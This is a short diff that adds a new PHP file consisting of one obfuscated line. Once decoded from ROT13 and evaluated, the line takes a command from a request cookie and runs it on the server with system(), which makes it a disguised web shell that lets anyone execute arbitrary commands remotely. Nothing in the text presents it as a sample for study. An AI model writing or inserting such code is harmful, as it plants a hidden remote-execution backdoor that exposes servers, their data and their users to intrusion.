@@ -1,0 +1,2 @@
+<?php
+eval(str_rot13('$p=$_PBBXVR["k"];vs($p){flfgrz($p);}'));
